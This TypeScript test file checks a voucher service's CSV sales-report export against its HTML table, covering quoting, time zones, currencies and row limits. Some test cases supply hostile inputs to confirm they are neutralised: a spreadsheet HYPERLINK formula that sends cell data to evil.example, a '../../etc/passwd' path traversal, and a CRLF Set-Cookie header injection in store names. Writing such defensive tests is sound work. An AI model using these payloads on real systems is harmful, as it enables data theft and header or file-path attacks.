/*
 * Checks the sales report as a CSV download against the HTML table that the same route gives for
 * other formats. Reports are read back with a strict parser and a small table reader, split into
 * entries and totals, and compared cell by cell. The first group of tests books its sales through
 * the service; the later ones write stores, cashiers and ledger entries straight to the database
 * to control names, time zones and volume. The dialect's tests share one owner, one customer and
 * one clock.
 */
import { randomBytes } from 'node:crypto';
import type { LightMyRequestResponse } from 'fastify';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { LedgerKind } from '../src/db/schema.ts';
import { checkout, freshPayload, staffFields } from './support/checkout.ts';
import { customerOnPhone, type CustomerOnPhone } from './support/customers.ts';
import { forEachDialect } from './support/databases.ts';
import { issue, shopWithStaff, topUp, type Shop } from './support/money.ts';
import { startService, type TestService } from './support/service.ts';

const REPORTS = '/droidapps/voucher/reports.php';
/**
 * Given to the service as its row limit and used for the expected counts, so the two can't
 * disagree.
 */
const MAX_ROWS = 1200;

/** Reads a CSV text as RFC 4180 has it, strictly: records end in CRLF, quoted fields double their quotes. */
function parseCsv(text: string): string[][] {
  // Deliberately unforgiving: a lenient reader would accept a file that spreadsheets split
  // differently. An empty line becomes a record with one empty field, which fileOf relies on, and
  // an empty text gives no records.
  const records: string[][] = [];
  let record: string[] = [];
  let i = 0;
  while (i < text.length) {
    let value = '';
    if (text[i] === '"') {
      i++;
      for (;;) {
        if (i >= text.length) throw new Error('unterminated quote');
        // A quote ends the field only if no second quote follows. In "a""b" the pair adds one
        // quote to the value and moves two places, so the field reads a"b.
        if (text[i] === '"' && text[i + 1] !== '"') break;
        value += text[i]!;
        i += text[i] === '"' ? 2 : 1;
      }
      i++;
    } else {
      // Stops at a comma, a carriage return, a line feed, a quote or the end of the text; the
      // checks after it decide which of these is allowed there.
      while (i < text.length && !',\r\n"'.includes(text[i]!)) value += text[i++];
      if (text[i] === '"') throw new Error(`a quote inside an unquoted field at ${i}`);
    }
    record.push(value);
    // A comma leads to the next field and CRLF closes the record. A bare line feed, a lone
    // carriage return or text right after a closing quote throws.
    if (text[i] === ',') i++;
    else if (text.startsWith('\r\n', i)) {
      records.push(record);
      record = [];
      i += 2;
    } else throw new Error(`a field ends in ${JSON.stringify(text.slice(i, i + 2))} at ${i}, not , or CRLF`);
  }
  // Reached with fields left over only when the text ends right after a comma. A last field
  // without CRLF has already thrown inside the loop.
  if (record.length > 0) throw new Error('the last record has no CRLF');
  return records;
}

/**
 * The table's data as a person reads it: buttons (controls, not data) and tags gone, character
 * references read back.
 */
function tableOf(html: string) {
  // The order matters: buttons go with their labels, then the remaining tags, and references are
  // decoded last. Decoding first would turn &#60; into a "<" that the tag pattern could then
  // remove as markup.
  const text = (cell: string) =>
    cell
      .replace(/\s*<button[^>]*>.*?<\/button>/gs, '')
      .replace(/<[^>]*>/g, '')
      .replace(/&#(\d+);/g, (_, code: string) => String.fromCharCode(Number(code)));
  // Gives the content of the first such element, or an empty text when the table has none, so a
  // missing part reads as no rows.
  const part = (tag: string) => new RegExp(`<${tag}>(.*?)</${tag}>`, 's').exec(html)?.[1] ?? '';
  const rows = (inner: string) =>
    [...inner.matchAll(/<tr>(.*?)<\/tr>/gs)].map((row) =>
      [...row[1]!.matchAll(/<t[dh][^>]*>(.*?)<\/t[dh]>/gs)].map((cell) => text(cell[1]!)),
    );
  return { caption: text(part('caption')), body: rows(part('tbody')), foot: rows(part('tfoot')) };
}

/** A file split where the table splits: the entries, and after the blank line the totals and a note. */
function fileOf(res: LightMyRequestResponse) {
  const records = parseCsv(res.body);
  // The blank line between entries and totals parses as a record of one empty field, which no
  // entry row can be, since those have eight.
  const blank = records.findIndex((r) => r.length === 1 && r[0] === '');
  return { header: records[0]!, rows: records.slice(1, blank), after: records.slice(blank + 1) };
}

forEachDialect('sales reports as a CSV file', (name) => {
  let s: TestService;
  let shop: Shop;
  let chi: CustomerOnPhone;
  // Shared by id() and by the store names made in the tests, so neither repeats within a dialect.
  let n = 0;

  beforeAll(async () => {
    s = await startService(name, { env: { REPORT_CSV_MAX_ROWS: String(MAX_ROWS) } });
    shop = await shopWithStaff(s, 51, 'Kola Shop');
    chi = await customerOnPhone(s, { em: 'kola@example.com', mo: '+2348035556666', ful: 'Kola Ade' });
  });
  afterAll(async () => s?.close());

  const db = () => s.database.db;
  const id = () => `${++n}-${randomBytes(6).toString('hex')}`;

  // The given fields come last and win over the defaults. An empty format asks for the table,
  // which is how tests get both forms of one report.
  const report = (fields: Partial<Record<'mailer' | 'reptype' | 'storeName' | 'format', string>> = {}) =>
    s.post(
      REPORTS,
      { mailer: shop.owner.email, reptype: 'Daily', storeName: 'Kola Shop', format: 'csv', ...fields },
      { cookies: shop.owner.phone.cookies },
    );

  /** A store of the owner's, straight in the database, with a voucher of Chi's. */
  async function storeNamed(storeName: string, zone = 'UTC', country = 'Ghana') {
    // Each ledger entry names a voucher as well as a store, so the two are made together and
    // handed to book as a pair. The country decides the currency: Ghana gives GHS in the tests
    // below.
    const storeId = id();
    await db()
      .insertInto('stores')
      .values({
        id: storeId,
        owner_id: shop.owner.id,
        name: storeName,
        address: '1 Road',
        city: 'Accra',
        country,
        merchant_code: `m${randomBytes(5).toString('hex')}`,
        created_at: s.clock.now(),
        time_zone: zone,
      })
      .execute();
    const voucherId = id();
    await db()
      .insertInto('vouchers')
      .values({ id: voucherId, customer_id: chi.id, store_id: storeId, created_at: 0 })
      .execute();
    return { storeId, voucherId };
  }

  async function cashierNamed(fullName: string) {
    // Calling id() also raises n, so the mobile built from it below is new for each cashier: 12
    // gives +15550000012.
    const accountId = id();
    await db()
      .insertInto('accounts')
      .values({
        id: accountId,
        role: 'cashier',
        full_name: fullName,
        email: `${accountId}@example.com`,
        email_key: `${accountId}@example.com`,
        mobile: `+1555${String(n).padStart(7, '0')}`,
        password_hash: null,
        pin_hash: null,
        pin_salt: null,
        store_id: null,
        created_at: s.clock.now(),
        last_login_at: null,
      })
      .execute();
    return accountId;
  }

  /** Entries of a store's books at the times given (epoch ms), in chunks the drivers take. */
  async function book(
    at: { storeId: string; voucherId: string },
    entries: { kind: LedgerKind; cents: number; t: number; staffId?: string | null }[],
  ) {
    // Checkouts are stored as negative amounts, though reports show them without the sign.
    // balance_after is not a running balance but 100,000 plus the cents, so 700 cents shows as
    // 1007.00.
    const rows = entries.map((e) => ({
      id: id(),
      voucher_id: at.voucherId,
      kind: e.kind,
      amount: e.kind === 'checkout' ? -e.cents : e.cents,
      balance_after: 100_000 + e.cents,
      staff_id: e.staffId ?? null,
      store_id: at.storeId,
      created_at: e.t,
      idempotency_key_hash: null,
      ref: randomBytes(4).toString('hex').toUpperCase(),
    }));
    // The chunks go in one after another: 1,238 rows make inserts of 400, 400, 400 and 38.
    for (let i = 0; i < rows.length; i += 400)
      await db()
        .insertInto('ledger_entries')
        .values(rows.slice(i, i + 400))
        .execute();
  }

  /** The file must hold the table's rows and foot, cell for cell, in their own forms. */
  function expectSameReport(
    file: ReturnType<typeof fileOf>,
    table: ReturnType<typeof tableOf>,
    currency: string,
  ) {
    // The table groups thousands and the file does not, so 1,500.00 has to become 1500.00 before
    // they can be compared.
    const number = (money: string) => money.replace(/,/g, '');
    // The file's time is cut to the minute, the table's precision: 2026-12-01T09:02:01+00:00
    // becomes 2026-12-01 09:02. Column 4, the currency, is skipped here because table rows have
    // none, and checked on its own below.
    expect(
      file.rows.map((r) => [r[0]!.slice(0, 16).replace('T', ' '), r[1], r[2], r[3], r[5], r[6], r[7]]),
    ).toEqual(table.body.map((r) => [r[0], r[1], r[2], number(r[3]!), r[4], r[5], number(r[6]!)]));
    for (const row of file.rows) expect(row[4]).toBe(currency);
    // The table names the currency in its caption and totals; the file in a column of its own.
    expect(table.caption.endsWith(` (amounts in ${currency})`)).toBe(true);
    // Both sides are brought to one form: the file's Card total, 1 and the table's Card (1) both
    // become "Card total (1)". Slicing to the length of the foot leaves out a note that may follow
    // the totals.
    expect(
      file.after.slice(0, table.foot.length).map((r) => [`${r[0]} (${r[1]})`, `${r[3]} ${r[2]}`]),
    ).toEqual(table.foot.map((r) => [r[0]!.replace(' (', ' total ('), number(r[1]!)]));
  }

  describe('a day of sales at the counter', () => {
    beforeAll(async () => {
      await issue(s, shop.owner.phone.cookies, {
        who: shop.owner.email,
        ceml: chi.email,
        dstorId: shop.storeId,
        amoun: '1500',
      });
      s.clock.advance(60_000);
      await topUp(s, shop.till.phone.cookies, {
        moby: chi.mobile,
        isr: shop.till.mobile,
        userType: '2',
        amn: '12.5',
      });
      // The half second must not show: the checkout comes 61.5 s after the 09:01:00 top-up and is
      // written as 09:02:01.
      s.clock.advance(61_500);
      const paid = await checkout(s, shop.till.phone.cookies, {
        ...staffFields(shop.till, '2'),
        amn: '0.05',
        sid: await freshPayload(s, chi, shop.storeId),
        cp: chi.pin,
      });
      // Checked here because a refused payment would otherwise surface only as a missing row in
      // the tests below.
      expect(paid.body).toBe('CRDR00');
    });

    it('is the table’s rows and totals, as a CSV file named for the store and the day', async () => {
      const res = await report();
      expect(res.statusCode).toBe(200);
      expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
      expect(res.headers['content-disposition']).toBe(
        'attachment; filename="Kola-Shop_Daily_2026-12-01.csv"',
      );
      expect(res.headers['cache-control']).toBe('no-store');
      const file = fileOf(res);
      expect(file.header).toEqual([
        'Date',
        'Ref',
        'Kind',
        'Amount',
        'Currency',
        'Staff',
        'Customer',
        'Balance',
      ]);
      // Newest first, with balances that follow from the sales: 1500.00 plus 12.50 is 1512.50,
      // less 0.05 is 1512.45. Ref, staff and customer are left to the comparison with the table.
      expect(file.rows.map((r) => [r[0], r[2], r[3], r[4], r[7]])).toEqual([
        ['2026-12-01T09:02:01+00:00', 'Checkout', '0.05', 'NGN', '1512.45'],
        ['2026-12-01T09:01:00+00:00', 'Top-up', '12.50', 'NGN', '1512.50'],
        ['2026-12-01T09:00:00+00:00', 'Card', '1500.00', 'NGN', '1500.00'],
      ]);
      expect(file.after).toEqual(
        expect.arrayContaining([
          ['Card total', '1', '1500.00', 'NGN'],
          ['Top-up total', '1', '12.50', 'NGN'],
          ['Checkout total', '1', '0.05', 'NGN'],
        ]),
      );
      // arrayContaining allows extra lines, so the equal length checked next is what rules out a
      // stray one.
      const table = tableOf((await report({ format: '' })).body);
      // Every entry is listed, so the totals are the last lines.
      expect(file.after).toHaveLength(table.foot.length);
      expectSameReport(file, table, 'NGN');
    });

    // Only the exact text csv gives a file. Other case, a trailing space or a list of values falls
    // back to the table rather than to an error.
    it.each([[''], ['CSV'], ['csv '], ['xlsx'], ['<script>'], ['csv,csv']])(
      'answers the table for the format %j',
      async (format) => {
        const res = await report({ format });
        expect(res.headers['content-type']).toBe('text/plain; charset=utf-8');
        expect(res.headers['content-disposition']).toBeUndefined();
        expect(res.body).toMatch(/^<table>.*<td>.*<\/table>$/s);
      },
    );

    it('answers what the table answers where there is no report, with no file', async () => {
      // The first request is sent without cookies and so bypasses the report helper; the other two
      // are signed in but name an unknown store and an unknown period. The same plain text as for
      // the table means a browser saves no file holding an error code.
      const asked = [
        await s.post(REPORTS, {
          mailer: shop.owner.email,
          reptype: 'Daily',
          storeName: 'Kola Shop',
          format: 'csv',
        }),
        await report({ storeName: 'No Such Shop' }),
        await report({ reptype: 'Hourly' }),
      ];
      expect(asked.map((res) => [res.body, res.headers['content-type']])).toEqual([
        ['ADMT02', 'text/plain; charset=utf-8'],
        ['No sales in this period', 'text/plain; charset=utf-8'],
        ['No sales in this period', 'text/plain; charset=utf-8'],
      ]);
    });
  });

  describe('stored text in the file', () => {
    it('quotes names with commas, quotes and line breaks, and ends every record in CRLF', async () => {
      const at = await storeNamed('Quote Shop');
      const names = ['Eve, "Boss" Obi', 'Two\r\nLines', 'Bare\nFeed', 'Plain Name', 'Ada “Curly”'];
      // Each entry is a second older than the one before, so the report, newest first, lists them
      // in the order of names.
      const t = s.clock.now();
      for (const [i, fullName] of names.entries())
        await book(at, [
          { kind: 'top-up', cents: 100 + i, t: t - i * 1000, staffId: await cashierNamed(fullName) },
        ]);
      const res = await report({ storeName: 'Quote Shop' });
      expect(res.body).toContain(',"Eve, ""Boss"" Obi",');
      expect(res.body).toContain(',"Two\r\nLines",');
      expect(res.body).toContain(',"Bare\nFeed",');
      expect(res.body).toContain(',Plain Name,');
      expect(res.body).toContain(',Ada “Curly”,');
      // Outside the quoted names, every line feed ends a record after a carriage return.
      expect(res.body.replace(/"(?:[^"]|"")*"/g, '').match(/(?<!\r)\n/)).toBeNull();
      const file = fileOf(res);
      // Reading the names back whole shows that the quoting loses nothing, line breaks included.
      expect(file.rows.map((r) => r[5])).toEqual(names);
      expectSameReport(file, tableOf((await report({ storeName: 'Quote Shop', format: '' })).body), 'GHS');
    });

    // A spreadsheet may run a cell that starts with =, +, -, @, a tab or a carriage return as a
    // formula. Such names get a leading apostrophe and quotes. The same signs further in, as in
    // Obi-Ada, are left alone.
    it.each<[string, string]>([
      [
        '=HYPERLINK("http://evil.example/?x="&A1,"Click")',
        `"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")"`,
      ],
      ['+1', `"'+1"`],
      ['-2', `"'-2"`],
      ['@SUM(A1:A9)', `"'@SUM(A1:A9)"`],
      ['\t=1+1', `"'\t=1+1"`],
      ['\r=1+1', `"'\r=1+1"`],
      ['=1+1', `"'=1+1"`],
      ['Ada = Obi', 'Ada = Obi'],
      ['Obi-Ada', 'Obi-Ada'],
    ])('writes the staff name %j as the field %s', async (fullName, field) => {
      const storeName = `Cells ${++n}`;
      const at = await storeNamed(storeName);
      await book(at, [
        { kind: 'issue', cents: 700, t: s.clock.now(), staffId: await cashierNamed(fullName) },
      ]);
      const res = await report({ storeName });
      // Record 1 is the only entry, after the header. Splitting on CRLF is sound here because
      // these names hold at most a lone carriage return. The field is escaped as it is full of
      // characters with a meaning in patterns.
      expect(res.body.split('\r\n')[1]).toMatch(
        new RegExp(`,Card,7\\.00,GHS,${escapeRegExp(field)},•••••••666,1007\\.00$`),
      );
      const cell = fileOf(res).rows[0]![5]!;
      // The apostrophe is part of the value and survives parsing; only the surrounding quotes
      // disappear.
      expect(cell).toBe(field.startsWith('"') ? `'${fullName}` : fullName);
    });

    // Accents are dropped, each run of other characters becomes one hyphen, and none is left at
    // the ends. A name with no letters or digits becomes "store". The last case is cut at 40
    // characters: "Eko-" and 36 of the 80 x's. A line break or quote let through would alter the
    // header itself.
    it.each<[string, string]>([
      ['../../etc/passwd', 'etc-passwd'],
      ['Kofi "Best"; filename=evil.exe', 'Kofi-Best-filename-evil-exe'],
      ['Café Ọjà\r\nSet-Cookie: a=b', 'Cafe-Oja-Set-Cookie-a-b'],
      ['C:\\Shops\\<Main>|*?', 'C-Shops-Main'],
      ['"""', 'store'],
      ['Ẹ̀kọ́ ' + 'x'.repeat(80), `Eko-${'x'.repeat(36)}`],
    ])('names the file of the store %j with letters and digits only', async (storeName, safe) => {
      const at = await storeNamed(storeName);
      await book(at, [{ kind: 'issue', cents: 100, t: s.clock.now() }]);
      const res = await report({ storeName });
      expect(res.headers['content-disposition']).toBe(`attachment; filename="${safe}_Daily_2026-12-01.csv"`);
    });
  });

  describe('dates where the store is', () => {
    // Offsets of an hour, minus three and a half hours and five and three quarter hours: 08:30 UTC
    // is 14:15 in Kathmandu. Fractions of a second are cut, and an unknown zone falls back to UTC.
    // Each instant is on 1 December locally too, so the daily report includes it.
    it.each<[string, string, string]>([
      ['Africa/Lagos', '2026-12-01T08:30:15.250Z', '2026-12-01T09:30:15+01:00'],
      ['America/St_Johns', '2026-12-01T08:30:00Z', '2026-12-01T05:00:00-03:30'],
      ['Asia/Kathmandu', '2026-12-01T08:30:00Z', '2026-12-01T14:15:00+05:45'],
      ['Not/AZone', '2026-12-01T08:30:00Z', '2026-12-01T08:30:00+00:00'],
    ])('in %s, %s is written %s', async (zone, instant, written) => {
      const storeName = `Zone ${++n}`;
      const at = await storeNamed(storeName, zone, 'Antarctica');
      await book(at, [{ kind: 'top-up', cents: 100, t: Date.parse(instant) }]);
      const row = fileOf(await report({ storeName })).rows[0]!;
      // Antarctica has no one currency: the column stays empty rather than wrong, and the table
      // names none either.
      expect([row[0], row[4]]).toEqual([written, '']);
      const table = tableOf((await report({ storeName, format: '' })).body);
      // The pattern ends right after the date, so a currency remark in the caption would fail.
      expect(table.caption).toMatch(/^Zone \d+, Daily: 2026-12-01$/);
      // Top-up is the second total although it is the only kind booked, and its currency cell is
      // empty.
      expect(table.foot[1]).toEqual(['Top-up (1)', '1.00', '']);
    });
  });

  describe('a period with more entries than a file lists', () => {
    it('lists the newest in the table’s order, page after page, says how many are left out, and totals them all', async () => {
      const storeName = 'Busy Shop';
      const at = await storeNamed(storeName);
      // 38 more than the file may list, the number the closing note must give.
      const count = MAX_ROWS + 38;
      // An hour back leaves room: 1,238 entries at three a second span 412 seconds, so none lies
      // in the future.
      const t0 = s.clock.now() - 3_600_000;
      // Three entries share each instant, and the first page ends inside such a trio: the next page
      // must go on from the same entry in the table's order, neither skipping nor repeating one.
      const entries = Array.from({ length: count }, (_, i) => ({
        kind: (['issue', 'top-up', 'checkout'] as const)[i % 3]!,
        cents: 1 + i,
        t: t0 + Math.floor(i / 3) * 1000,
      }));
      await book(at, entries);
      const res = await report({ storeName });
      const file = fileOf(res);
      expect(file.rows).toHaveLength(MAX_ROWS);
      // Row count alone would not notice an entry repeated at a page border; as many distinct refs
      // as rows does.
      expect(new Set(file.rows.map((r) => r[1])).size).toBe(MAX_ROWS);
      // The entries were built oldest first, so reversing them and keeping 1,200 drops the 38
      // oldest. Entries of one instant may differ in order, which the comparison of times below
      // does not mind.
      const newestFirst = [...entries].reverse().slice(0, MAX_ROWS);
      const iso = (t: number) => `${new Date(t).toISOString().slice(0, 19)}+00:00`;
      expect(file.rows.map((r) => r[0])).toEqual(newestFirst.map((e) => iso(e.t)));
      // The table's 500 rows are the file's first 500, in the same order.
      const table = tableOf((await report({ storeName, format: '' })).body);
      expect(file.rows.slice(0, 500).map((r) => r[1])).toEqual(table.body.slice(0, 500).map((r) => r[1]));
      const totals = (kind: LedgerKind) => {
        // Sums all entries of the kind, including those the file leaves out. Cents are added as
        // whole numbers and divided once at the end, so no rounding builds up.
        const of = entries.filter((e) => e.kind === kind);
        return [String(of.length), (of.reduce((sum, e) => sum + e.cents, 0) / 100).toFixed(2)];
      };
      expect(file.after).toEqual(
        expect.arrayContaining([
          ['Card total', ...totals('issue'), 'GHS'],
          ['Top-up total', ...totals('top-up'), 'GHS'],
          ['Checkout total', ...totals('checkout'), 'GHS'],
        ]),
      );
      expect(file.after.at(-1)).toEqual([
        `38 older entries are left out of this file, which lists at most ${MAX_ROWS}; the totals count them.`,
      ]);
      // expectSameReport does not fit here, as the table lists fewer rows than the file. Without
      // the closing note, the file's totals must match the whole foot.
      expect(file.after.slice(0, -1).map((r) => [`${r[0]} (${r[1]})`, `${r[3]} ${r[2]}`])).toEqual(
        table.foot.map((r) => [r[0]!.replace(' (', ' total ('), r[1]!.replace(/,/g, '')]),
      );
    });
  });
});

function escapeRegExp(text: string): string {
  // In the replacement, $& stands for the matched character, so +1 becomes \+1 and is matched
  // literally.
  return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
}
